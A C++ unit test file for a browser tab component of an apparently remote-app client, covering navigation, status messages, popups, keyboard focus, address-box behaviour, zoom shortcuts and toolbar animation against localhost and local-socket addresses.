  // The top document of a script's public address: the question, once.
  EXPECT_TRUE(web.load("https://www.example.com/login"));
  backend_->pump();
  EXPECT_FALSE(page->loading);
  EXPECT_EQ(page->status, "");
  ASSERT_EQ(backend_->messages().size(), 1u);
  EXPECT_NE(backend_->messages()[0].spec.text.find("https://www.example.com/login"), std::string::npos);
  EXPECT_TRUE(sent(tc::Message::OpenInternetUrl).empty());
}

TEST_F(PageTest, LateResultsAreDroppedByGeneration) {
  auto page = ready_page();
  FakeWebView& web = view();
  ASSERT_EQ(connection_->homes.size(), 1u);
  // The user types while the home lookup runs: its late answer is ignored.
  page->navigate("8080");
  backend_->pump();
  connection_->homes[0].done({"http://localhost:9999/", ""}, "");
  EXPECT_EQ(web.navigations, std::vector<std::string>{"http://localhost:8080/"});

  // Asked for A, then B: the late start of A is cancelled, B goes on.
  page->navigate("http://localhost:8081/b");
  backend_->pump();
  tc::web::NavigationAction a{"http://localhost:8080/", tc::web::NavigationKind::Other, false, false, false};
  EXPECT_EQ(web.ask_navigation(a), Decision::Cancel);
  EXPECT_TRUE(web.load("http://localhost:8081/b"));
  EXPECT_EQ(page->address, "http://localhost:8081/b");
  EXPECT_FALSE(page->loading);
  EXPECT_EQ(page->status, "");

  // A link the page did not ask for bumps the generation; a completion of
  // an older navigation changes nothing.
  const int generation = page->generation;
  const auto old_id = page->navigation_id;
  EXPECT_TRUE(web.load("http://localhost:8081/c"));
  EXPECT_EQ(page->generation, generation + 1);
  EXPECT_NE(page->navigation_id, old_id);
}

TEST_F(PageTest, CompletionsShowTheirTextsAndForwardingRefusalsReplaceThem) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/", 503);
  EXPECT_EQ(page->status, "The remote app returned HTTP 503. Check the app, then reload.");
  EXPECT_EQ(page->status_label_text(), page->status);

  page->navigate("8080");
  backend_->pump();
  web.begin_navigation(web.navigations.back());
  web.complete_navigation(LoadError::Network, 0);
  EXPECT_EQ(page->status, "Could not load this page. Check that the remote app is running, then reload.");
  // The server refused to forward that port: the text says so.
  connection_->forwarding_observers.at(page.get())("LOCALHOST", 8081);
  EXPECT_EQ(page->status, "Could not load this page. Check that the remote app is running, then reload.");
  connection_->forwarding_observers.at(page.get())("LOCALHOST", 8080);
  EXPECT_EQ(page->status, tc::forwarding_denied_text(8080));

  // An origin's refused 401 shows nothing of its own.
  page->navigate("8082");
  backend_->pump();
  web.begin_navigation(web.navigations.back());
  web.complete_navigation(LoadError::AuthenticationRequired, 401);
  EXPECT_EQ(page->status, "");
  EXPECT_FALSE(page->loading);

  // Titles and the stopped web view: a page without a title of its own is
  // named by its address.
  web.set_title("");
  EXPECT_EQ(page->title, "localhost:8082");
  web.set_title("Dashboard");
  EXPECT_EQ(page->title, "Dashboard");
  web.fail_process(tc::web::ProcessFailure::Crashed);
  EXPECT_EQ(page->status, "The web view stopped. Close this tab and open another tab to reconnect.");
}

TEST_F(PageTest, NewWindowsNeedAClick) {
  auto page = ready_page();
  FakeWebView& web = view();
  std::vector<std::shared_ptr<tc::Browser>> tabs;
  page->on_new_window = [&] {
    auto tab = tc::Browser::open_tab(page, window_->root(), "");
    tabs.push_back(tab);
    return tab;
  };
  EXPECT_EQ(web.request_new_window("http://localhost:8080/popup", false), nullptr);
  EXPECT_TRUE(tabs.empty());

  FakeWebView* popup = web.request_new_window("http://localhost:8080/popup", true);
  ASSERT_NE(popup, nullptr);
  ASSERT_EQ(tabs.size(), 1u);
  backend_->pump();
  EXPECT_TRUE(tabs[0]->ready);
  EXPECT_EQ(tabs[0]->webview.get(), popup);
  EXPECT_TRUE(popup->navigations.empty());  // the opener's load fills it
  EXPECT_TRUE(popup->load("http://localhost:8080/popup"));
  EXPECT_EQ(tabs[0]->address, "http://localhost:8080/popup");

  // A socket address opens in a new tab that loads it; the script gets no window.
  EXPECT_EQ(web.request_new_window("http+pipe://%5C%5C.%5Cpipe%5Capp/", true), nullptr);
  ASSERT_EQ(tabs.size(), 2u);
  EXPECT_EQ(tabs[1]->initial_url, "http+pipe://%5C%5C.%5Cpipe%5Capp/");

  // A public site from a click goes to the default browser.
  EXPECT_EQ(web.request_new_window("https://example.org/", true), nullptr);
  EXPECT_EQ(sent(tc::Message::OpenInternetUrl).size(), 1u);
  for (auto& tab : tabs) pages_.push_back(tab);
}

TEST_F(PageTest, SocketTabsAreReportedUnderACounterAndOnlyOnChange) {
  auto page = ready_page();
  auto other = tc::Browser::open_tab(page, window_->root(), "");
  pages_.push_back(other);
  EXPECT_NE(page->tab_id(), other->tab_id());
  EXPECT_LT(page->tab_id(), 1000u);

  FakeWebView& web = view();
  const std::string socket = "/run/app.sock";
  page->navigate("http+unix://" + tc::percent_encode(socket) + "/");
  backend_->pump();
  web.load(web.navigations.back());
  auto reports = sent(tc::Message::ReportSocketTab);
  ASSERT_FALSE(reports.empty());
  EXPECT_EQ(reports.back().fields,
            (std::vector<std::string>{"session-1", std::to_string(page->tab_id()), socket, ""}));

  const auto count = reports.size();
  page->set_inactive(true);
  page->set_hidden(true, nullptr);
  reports = sent(tc::Message::ReportSocketTab);
  ASSERT_EQ(reports.size(), count + 1);  // both changes give one record
  EXPECT_EQ(reports.back().fields, (std::vector<std::string>{"session-1", std::to_string(page->tab_id()), "", ""}));
}

TEST_F(PageTest, ShortcutsZoomWithinLimitsAndReloadWhileLoading) {
  auto page = ready_page();
  FakeWebView& web = view();
  using tc::ui::Key;
  const auto press = [&](Key key, unsigned modifiers) {
    const bool handled = page->shortcut(key_event(key, modifiers));
    backend_->pump();
    return handled;
  };
  web.set_zoom(4.95);
  EXPECT_TRUE(press(Key::Plus, tc::ui::modifier::control));
  EXPECT_DOUBLE_EQ(web.zoom(), 5.0);
  web.set_zoom(0.3);
  EXPECT_TRUE(press(Key::Minus, tc::ui::modifier::control));
  EXPECT_DOUBLE_EQ(web.zoom(), 0.25);
  EXPECT_TRUE(press(Key::Digit0, tc::ui::modifier::control));
  EXPECT_DOUBLE_EQ(web.zoom(), 1.0);

  page->navigate("8080");
  backend_->pump();
  web.begin_navigation(web.navigations.back());
  EXPECT_TRUE(page->loading);
  EXPECT_EQ(page->button(tc::Browser::Reload)->text(), "×");
  EXPECT_TRUE(press(Key::F5, 0));
  EXPECT_EQ(web.reloads, 1);
  EXPECT_EQ(web.stops, 0);
  page->command(tc::Browser::Reload);  // the toolbar button stops
  EXPECT_EQ(web.stops, 1);
  // The page leaves its loading state: no "Loading…", the button reloads again.
  EXPECT_FALSE(page->loading);
  EXPECT_EQ(page->status, "");
  EXPECT_EQ(page->button(tc::Browser::Reload)->text(), "↻");
  page->command(tc::Browser::Reload);
  EXPECT_EQ(web.reloads, 2);
  EXPECT_EQ(web.stops, 1);

  EXPECT_TRUE(press(Key::L, tc::ui::modifier::control));
  EXPECT_TRUE(page->address_box->focused());
  EXPECT_FALSE(press(Key::Q, 0));
}

// Ctrl+L selects the whole address, to be typed over, in whatever order the
// news of the box's focus comes. The box takes the text it shows for the
// keyboard as the focus moves, before the click that moved it: a selection
// the pointer drags in it stays, and a click alone selects the whole address.
TEST_F(PageTest, TheAddressIsTypedOverAfterCtrlLAndThePointersSelectionStays) {
  using tc::ui::Key;
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8888/tree");
  auto& window = static_cast<tc::ui::HeadlessWindow&>(*window_);
  tc::ui::TextField& box = *page->address_box;
  const std::string readable = box.text();
  const auto whole = [&] { return std::pair<int, int>{0, static_cast<int>(box.text().size())}; };

  for (const bool twice : {false, true}) {
    EXPECT_TRUE(page->shortcut(key_event(Key::L, tc::ui::modifier::control)));
    backend_->pump();
    ASSERT_TRUE(box.focused());
    EXPECT_EQ(box.text(), "http://localhost:8888/tree");
    EXPECT_EQ(box.selection(), whole());
    window.type("9999");
    EXPECT_EQ(box.text(), "9999");
    if (twice) {  // in the box, over what was typed
      EXPECT_TRUE(page->shortcut(key_event(Key::L, tc::ui::modifier::control)));
      backend_->pump();
      EXPECT_EQ(box.selection(), whole());
      window.type("8");
      EXPECT_EQ(box.text(), "8");
    }
    page->window->focus();  // the keyboard goes back to the page
    backend_->pump();
    EXPECT_FALSE(box.focused());
    EXPECT_EQ(box.text(), readable);
  }
  // Ctrl+L, and the news of the focus only after the page's address moved on.
  EXPECT_TRUE(page->shortcut(key_event(Key::L, tc::ui::modifier::control)));
  tc::post_to_ui([&] {
    page->address = "http://localhost:8888/tree?token=1";
    page->update_state(false);
  });
  backend_->pump();
  EXPECT_EQ(box.text(), "http://localhost:8888/tree?token=1");
  EXPECT_EQ(box.selection(), whole());
  page->window->focus();  // the keyboard goes back to the page
  backend_->pump();

  const tc::ui::Point centre = box.to_host({box.bounds().width() / 2, box.bounds().height() / 2});
  window.click(centre);
  EXPECT_EQ(box.text(), "http://localhost:8888/tree?token=1");  // before any task ran
  box.select_range(7, 16);  // the user drags over "localhost"
  backend_->pump();
  EXPECT_EQ(box.selection(), (std::pair<int, int>{7, 16}));
  page->window->focus();  // the keyboard goes back to the page
  backend_->pump();
  window.click(centre);
  backend_->pump();
  EXPECT_EQ(box.selection(), whole());
}

TEST_F(PageTest, EscapeAndButtonsCancelWhileConnecting) {
  auto page = open_page();
  int cancels = 0;
  page->on_cancel = [&] { ++cancels; };
  EXPECT_TRUE(page->shortcut(key_event(tc::ui::Key::Escape, 0)));
  backend_->pump();
  page->command(tc::Browser::Reload);
  page->command(tc::Browser::ServersButton);
  EXPECT_EQ(cancels, 3);
  // Ctrl+L works before the web view exists; Alt+Left does not.
  EXPECT_TRUE(page->shortcut(key_event(tc::ui::Key::L, tc::ui::modifier::control)));
  EXPECT_FALSE(page->shortcut(key_event(tc::ui::Key::Left, tc::ui::modifier::alt)));
}

TEST_F(PageTest, ToolbarGrowsOver350MillisecondsOrJumps) {
  animations_ = true;
  backend_->advance(1000);  // a steady clock is never at zero
  auto page = ready_page();
  page->copy_transition_from(nullptr);
  page->begin_transition();
  EXPECT_DOUBLE_EQ(page->transition_current[0], 0.0);
  backend_->advance(175);
  page->layout();
  EXPECT_NEAR(page->transition_current[0], 0.5, 1e-9);
  EXPECT_GT(page->home_rect.width(), 0);
  backend_->advance(200);
  backend_->run_frames();
  page->layout();
  EXPECT_DOUBLE_EQ(page->transition_current[0], 1.0);
  EXPECT_EQ(page->transition_started, 0);

  animations_ = false;
  page->copy_transition_from(nullptr);
  page->begin_transition();
  EXPECT_DOUBLE_EQ(page->transition_current[0], 1.0);
  EXPECT_TRUE(page->address_box->visible());
}

// A tab opened from a page (duplicated, a link's new tab, a popup) has the
// page's whole toolbar from its first layout, with or without animations:
// its address box, Home and history buttons, never the list's collapsed bar.
TEST_F(PageTest, ATabOpenedFromAPageHasThePagesToolbar) {
  for (const bool animated : {false, true}) {
    animations_ = animated;
    backend_->advance(1000);
    auto page = ready_page();
    auto tab = tc::Browser::open_tab(page, window_->root(), "http://localhost:9000/");
    pages_.push_back(tab);
    tab->window->set_bounds(window_->root().local_bounds());  // as the window places a tab's page
    backend_->pump();
    backend_->advance(400);
    backend_->run_frames();
    tab->layout();
    EXPECT_DOUBLE_EQ(tab->transition_current[0], 1.0) << "animations " << animated;
    EXPECT_TRUE(tab->address_box->visible()) << "animations " << animated;
    EXPECT_GT(tab->home_rect.width(), 0) << "animations " << animated;
  }
}

TEST_F(PageTest, HomePlaceholderRetriesAndTypedAddressesLeaveIt) {
  auto page = ready_page();
  FakeWebView& web = view();
  connection_->homes[0].done({}, "");
  EXPECT_TRUE(page->home_placeholder);
  EXPECT_EQ(page->title, "Home");
  EXPECT_TRUE(page->button(tc::Browser::StartHome)->visible());
  backend_->advance(5000);
  ASSERT_EQ(connection_->homes.size(), 2u);
  connection_->homes[1].done({}, "Home is unavailable.");
  EXPECT_EQ(page->home_message, "Home is unavailable.");

  page->command(tc::Browser::StartHome);
  ASSERT_EQ(connection_->homes.size(), 3u);
  EXPECT_TRUE(connection_->homes[2].install);
  page->command(tc::Browser::StartHome);  // pressed twice: one installation
  EXPECT_EQ(connection_->homes.size(), 3u);
  connection_->homes[2].done({"http://localhost:7000/", ""}, "");
  EXPECT_FALSE(page->home_placeholder);
  EXPECT_EQ(web.navigations.back(), "http://localhost:7000/");
  EXPECT_EQ(page->home_url, "http://localhost:7000/");
}

}  // namespace

namespace {

// A page opened from a card takes the keyboard: its content once the home
// page shows, the address box when there is no page to show. The box follows
// the page as it moves on (the home page's token is gone once the app
// redirects), focused or not, until the user types.
TEST_F(PageTest, AnOpenedPageTakesTheKeyboardAndTheBoxFollowsThePage) {
  auto page = open_page();
  page->focus_when_ready = true;  // as a page opened from a card
  connection_->make_ready();
  opened_("");
  backend_->pump();
  EXPECT_FALSE(page->address_box->focused());
  FakeWebView& web = view();
  connection_->homes[0].done({"http://localhost:8888/?token=0123abcd", ""}, "");
  ASSERT_TRUE(web.load(web.navigations.back()));
  backend_->pump();
  EXPECT_EQ(web.focus_requests, 1);
  EXPECT_FALSE(page->address_box->focused());
  EXPECT_EQ(page->address_box->text(), "localhost:8888/?token=0123abcd");
  ASSERT_TRUE(web.load("http://localhost:8888/tree"));  // the app's redirect
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "localhost:8888/tree");
  EXPECT_EQ(web.focus_requests, 1);  // taken once

  // Focused, the box shows the full address, and still follows the page.
  page->address_box->focus();
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "http://localhost:8888/tree");
  ASSERT_TRUE(web.load("http://localhost:8888/lab"));
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "http://localhost:8888/lab");
  EXPECT_EQ(page->address_box->selection(), (std::pair<int, int>{0, 25}));  // typing replaces it
  // What the user types stays.
  static_cast<tc::ui::HeadlessWindow&>(*window_).type("8080");
  backend_->pump();
  ASSERT_TRUE(web.load("http://localhost:8888/lab/tree"));
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "8080");

  // Nothing to show: the keyboard goes to the address box.
  auto second = open_page();
  second->focus_when_ready = true;
  opened_("");
  backend_->pump();
  ASSERT_EQ(connection_->homes.size(), 2u);
  connection_->homes[1].done({}, "");
  ASSERT_TRUE(second->home_placeholder);
  EXPECT_TRUE(second->address_box->focused());
}

// Tab goes through the toolbar as it reads, left to right (Reload sits at
// the address box's right end), and on into the page. Tab into the page
// starts the page's own focus chain afresh, whichever element had the
// keyboard there before; Tab inside the page is the page's.
TEST_F(PageTest, TabGoesThroughTheToolbarInItsOrderOnScreenAndIntoThePageAfresh) {
  auto page = ready_page();
  FakeWebView& web = view();
  connection_->homes[0].done({"http://localhost:7000/", ""}, "");
  ASSERT_TRUE(web.load(web.navigations.back()));
  web.set_history(true, false);  // Back is there, Forward not
  backend_->pump();
  page->layout();
  auto& keys = static_cast<tc::ui::HeadlessWindow&>(*window_);
  ASSERT_TRUE(page->button(tc::Browser::Back)->drawn());
  ASSERT_FALSE(page->button(tc::Browser::Forward)->drawn());
  page->button(tc::Browser::Back)->focus();
  const std::vector<const tc::ui::View*> order{page->button(tc::Browser::ServersButton),
                                               page->button(tc::Browser::HomeButton), page->address_box,
                                               page->button(tc::Browser::Reload)};
  std::vector<const tc::ui::View*> seen;
  for (std::size_t i = 0; i < order.size(); ++i) {
    keys.key(tc::ui::Key::Tab);
    seen.push_back(window_->host().focused());
  }
  EXPECT_EQ(seen, order);
  // Shift+Tab goes back the same way.
  keys.key(tc::ui::Key::Tab, tc::ui::modifier::shift);
  EXPECT_EQ(window_->host().focused(), page->address_box);
  keys.key(tc::ui::Key::Tab);
  EXPECT_EQ(web.focus_chain_restarts, 0);

  keys.key(tc::ui::Key::Tab);
  EXPECT_NE(dynamic_cast<tc::web::WebViewHost*>(window_->host().focused()), nullptr);
  EXPECT_EQ(web.focus_chain_restarts, 1);
  keys.key(tc::ui::Key::Tab);
  EXPECT_EQ(web.focus_chain_restarts, 1);
  page->button(tc::Browser::Reload)->focus();
  keys.key(tc::ui::Key::Tab);
  EXPECT_EQ(web.focus_chain_restarts, 2);
}

// A tab a page opens gets the keyboard when its content shows, unless the
// user has gone elsewhere meanwhile.
TEST_F(PageTest, AFocusedPageWithoutContentTakesTheKeyboardWhenItShows) {
  auto page = ready_page();
  FakeWebView& web = view();
  page->focus_page();  // selected before it shows anything
  EXPECT_EQ(web.focus_requests, 0);
  ASSERT_TRUE(page->keyboard_wanted);
  connection_->homes[0].done({"http://localhost:7000/", ""}, "");
  ASSERT_TRUE(web.load(web.navigations.back()));
  backend_->pump();
  EXPECT_EQ(web.focus_requests, 1);

  auto other = tc::Browser::open_tab(page, window_->root(), "http://localhost:9000/");
  pages_.push_back(other);
  other->window->set_bounds(window_->root().local_bounds());
  backend_->pump();
  other->focus_page();
  page->address_box->focus();  // the user clicked into another page's box
  page->address_box->set_text("x");
  FakeWebView& second = view(1);
  ASSERT_TRUE(second.load(second.navigations.back()));
  backend_->pump();
  EXPECT_EQ(second.focus_requests, 0);
  EXPECT_TRUE(page->address_box->focused());
}

// Keys go where the person types. An address box given the keys while the
// page it was sent to is still coming keeps them when that page draws (no
// typed address ends up in a field of the page); keys on the page while its
// new document has come but not drawn yet reach that document, not nothing.
TEST_F(PageTest, KeysGoWhereThePersonTypes) {
  auto page = ready_page();
  FakeWebView& web = view();
  connection_->homes[0].done({"http://localhost:7000/", ""}, "");
  ASSERT_TRUE(web.load(web.navigations.back()));
  backend_->pump();

  const auto open = [&](const std::string& url) {
    page->navigate(url);
    backend_->pump();
    web.begin_navigation(web.navigations.back());
    backend_->pump();
  };
  // Sent to an app (Enter in the box gives the page the keys when it shows),
  // then Ctrl+L while it still comes: the box keeps the keys as it draws.
  open("http://localhost:8888/");
  page->focus_page();
  web.keyboard = false;
  const int asked = web.focus_requests;
  page->address_box->focus();
  page->address_box->select_all();
  backend_->pump();
  web.commit_navigation();
  web.complete_navigation();
  web.draw();
  backend_->pump();
  EXPECT_TRUE(page->address_box->focused());
  EXPECT_EQ(web.focus_requests, asked);
  EXPECT_FALSE(web.has_keyboard());

  // Keys on the page (F5 there, then typing at once): once the new document
  // has come, it has them, before its first picture.
  page->window->focus();
  backend_->pump();
  open("http://localhost:8888/login");
  web.commit_navigation();
  backend_->pump();
  EXPECT_TRUE(page->opening_address());
  EXPECT_TRUE(web.has_keyboard());
  EXPECT_EQ(web.focus_requests, asked + 1);
  web.complete_navigation();
  web.draw();
  backend_->pump();
  EXPECT_EQ(web.focus_requests, asked + 1);  // taken once
}

// Stay on a leave-page question: the box shows the page's address again
// instead of what was typed, and the status line no longer says that
// something is opening.
TEST_F(PageTest, StayingOnAPageRestoresTheBoxAndClearsTheStatus) {
  auto page = ready_page();
  FakeWebView& web = view();
  connection_->homes[0].done({"http://localhost:7000/", ""}, "");
  ASSERT_TRUE(web.load(web.navigations.back()));
  backend_->pump();
  page->address_box->focus();
  backend_->pump();
  auto& window = static_cast<tc::ui::HeadlessWindow&>(*window_);
  window.type("8080");
  window.key(tc::ui::Key::Enter);
  backend_->pump();
  ASSERT_EQ(page->status, "Opening remote app…");
  // The engine asks before it leaves: Stay.
  auto question = web.open_dialog(tc::web::DialogKind::BeforeUnload, "");
  backend_->pump();
  ASSERT_NE(page->page_dialog, nullptr);
  page->page_dialog->cancel_button()->activate();
  backend_->pump();
  EXPECT_TRUE(question->answered());
  EXPECT_FALSE(question->accepted());
  EXPECT_EQ(page->status, "");
  EXPECT_EQ(page->status_label_text(), "");
  EXPECT_EQ(page->address_box->text(), "localhost:7000");
}

// An address the page opens shows once its document has drawn: when the
// document comes, the view still holds the picture of the page before. Until
// then the page stays covered, named by the address until its document names
// itself; a stop, or the page's content going on elsewhere, changes nothing.
TEST_F(PageTest, AnOpenedAddressShowsOnceItsDocumentHasDrawn) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/");
  ASSERT_TRUE(page->web_view_shown());

  page->navigate("9090");
  EXPECT_TRUE(page->opening_address());
  EXPECT_FALSE(page->web_view_shown());
  EXPECT_EQ(page->title, "localhost:9090");
  web.begin_navigation(web.navigations.back());
  web.commit_navigation();
  EXPECT_TRUE(page->opening_address());
  EXPECT_FALSE(page->web_view_shown());
  EXPECT_EQ(page->title, "localhost:9090");
  web.set_title("Dashboard");
  EXPECT_EQ(page->title, "Dashboard");
  web.complete_navigation();
  EXPECT_FALSE(page->loading);
  EXPECT_FALSE(page->web_view_shown());
  // Loaded and not drawn yet, for however long: the page says it is still
  // coming.
  const auto says = [&](const std::string& text) {
    tc::ui::RecordingCanvas canvas;
    window_->host().paint(canvas, window_->root().local_bounds());
    return std::any_of(canvas.ops().begin(), canvas.ops().end(), [&](const auto& op) {
      return op.kind == tc::ui::RecordingCanvas::Kind::Text && op.text.find(text) != std::string::npos;
    });
  };
  EXPECT_EQ(page->status, "Loading…");
  EXPECT_TRUE(says("Loading…"));
  web.draw();
  EXPECT_FALSE(page->opening_address());
  EXPECT_TRUE(page->web_view_shown());
  EXPECT_EQ(page->status, "");
  EXPECT_FALSE(says("Loading…"));

  // Stopped after its document came: that document shows, once drawn.
  page->navigate("9191");
  web.begin_navigation(web.navigations.back());
  web.commit_navigation();
  page->command(tc::Browser::Reload);
  EXPECT_FALSE(page->loading);
  EXPECT_FALSE(page->web_view_shown());
  EXPECT_TRUE(says("Loading…"));
  web.draw();
  EXPECT_TRUE(page->web_view_shown());

  // The new document sends its page on at once (a redirect of its own): the
  // document the view holds draws first, and shows.
  page->navigate("9292");
  web.begin_navigation(web.navigations.back());
  web.commit_navigation();
  web.begin_navigation("http://localhost:9292/login");
  EXPECT_FALSE(page->web_view_shown());
  web.draw();
  EXPECT_TRUE(page->web_view_shown());

  // A picture reported for a document the view no longer holds shows nothing.
  page->navigate("9393");
  web.begin_navigation(web.navigations.back());
  web.draw();  // the page before drew long ago: nothing new
  EXPECT_FALSE(page->web_view_shown());
  web.commit_navigation();
  web.complete_navigation();
  web.draw();
  EXPECT_TRUE(page->web_view_shown());

  // Sent on before its document drew, and stopped before the next address
  // came: the document the view holds is still coming, and shows once it
  // has drawn (until then the view would show the page before it).
  page->navigate("9494");
  web.begin_navigation(web.navigations.back());
  web.commit_navigation();
  web.complete_navigation();
  page->navigate("9595");
  page->command(tc::Browser::Reload);
  EXPECT_FALSE(page->loading);
  EXPECT_TRUE(page->opening_address());
  EXPECT_FALSE(page->web_view_shown());
  EXPECT_EQ(page->address, "http://localhost:9494/");
  EXPECT_TRUE(says("Loading…"));
  web.draw();
  EXPECT_FALSE(page->opening_address());
  EXPECT_TRUE(page->web_view_shown());
}

// A jump within the document shown loads nothing, so the page stays on
// screen; any other address takes its place until it loads.
TEST_F(PageTest, AJumpWithinThePageKeepsItShowing) {
  auto page = ready_page();
  FakeWebView& web = view();
  load(*page, web, "http://localhost:8080/guide");
  ASSERT_TRUE(page->web_view_shown());
  page->navigate("#install");
  EXPECT_EQ(web.navigations.back(), "http://localhost:8080/guide#install");
  EXPECT_FALSE(page->opening_address());
  EXPECT_TRUE(page->web_view_shown());
  page->navigate("/guide?part=2");
  EXPECT_TRUE(page->opening_address());
  EXPECT_FALSE(page->web_view_shown());
}

TEST_F(PageTest, AddressBoxClearsAtHomeKeepsTypingAndNavigatesOnEnter) {
  auto page = ready_page();
  FakeWebView& web = view();
  auto& window = static_cast<tc::ui::HeadlessWindow&>(*window_);
  connection_->homes[0].done({}, "");  // at home: the placeholder
  ASSERT_TRUE(page->home_placeholder);

  page->address_box->focus();
  backend_->pump();
  EXPECT_TRUE(page->clear_on_focus);
  EXPECT_EQ(page->address_box->text(), "");
  window.type("80");
  backend_->pump();
  EXPECT_TRUE(page->address_typed);
  page->update_state(false);  // typing is never overwritten
  EXPECT_EQ(page->address_box->text(), "80");
  // Nor by the page's look for Tovel Dunes every few seconds, which finds it
  // still not running while the person types.
  backend_->advance(5000);
  ASSERT_EQ(connection_->homes.size(), 2u);
  connection_->homes[1].done({}, "");
  backend_->pump();
  EXPECT_TRUE(page->home_placeholder);
  EXPECT_TRUE(page->address_box->focused());
  window.type("80");
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "8080");
  window.key(tc::ui::Key::Enter);
  backend_->pump();
  EXPECT_EQ(web.navigations, std::vector<std::string>{"http://localhost:8080/"});
  EXPECT_FALSE(page->home_placeholder);
  ASSERT_TRUE(web.load(web.navigations.back()));

  // Away from the box it shows the short form of the page's address; in it, the full one.
  page->window->focus();
  backend_->pump();
  EXPECT_EQ(page->address_box->text(), "localhost:8080");
  page->address_box->focus();
  backend_->pump();
  EXPECT_FALSE(page->clear_on_focus);
  EXPECT_EQ(page->address_box->text(), "http://localhost:8080/");
  EXPECT_EQ(page->page_url(), "http://localhost:8080/");

  // An address that cannot be resolved shows its error, and the page stays;
  // what was typed stays in the box, which keeps the keyboard.
  page->address_box->set_text("http+unix://relative/");
  window.key(tc::ui::Key::Enter);
  backend_->pump();
  EXPECT_EQ(page->status, "Enter an absolute remote socket path.");
  EXPECT_EQ(web.navigations.size(), 1u);
  EXPECT_TRUE(page->address_box->focused());
  EXPECT_EQ(page->address_box->text(), "http+unix://relative/");

  // A socket path typed as the address's path: the box shows it in the form
  // to use, says why, and Enter then opens the socket.
  page->address_box->set_text("");
  window.type("http+unix:///run/app.sock");
  window.key(tc::ui::Key::Enter);
  backend_->pump();
  EXPECT_EQ(web.navigations.size(), 1u);
  EXPECT_TRUE(page->address_box->focused());
  EXPECT_EQ(page->address_box->text(), "http+unix://%2Frun%2Fapp.sock/");
  EXPECT_EQ(page->status, tc::socket_address_rewritten_text);
  EXPECT_FALSE(page->suggestions.visible());
  window.key(tc::ui::Key::Enter);
  backend_->pump();
  ASSERT_EQ(web.navigations.size(), 2u);
  EXPECT_EQ(tc::Browser::socket_path(web.navigations.back()), "/run/app.sock");
}

TEST_F(PageTest, ConnectingSpinnerRunsOnFramesUntilTheSessionIsReady) {
  animations_ = true;
  backend_->advance(1000);
  auto page = open_page();
  int frames = 0;
  for (int i = 0; i < 3; ++i) frames += backend_->run_frames();
  EXPECT_EQ(frames, 3);  // one frame at a time, asked again by every step
  connection_->make_ready();
  opened_("");
  backend_->pump();
  backend_->advance(400);  // the toolbar's transition ends; timer frames served it
  backend_->run_frames();
  EXPECT_EQ(backend_->run_frames(), 0);  // ready and at rest: no more frames
  EXPECT_FALSE(page->frame_scheduler->pending());
}

}  // namespace
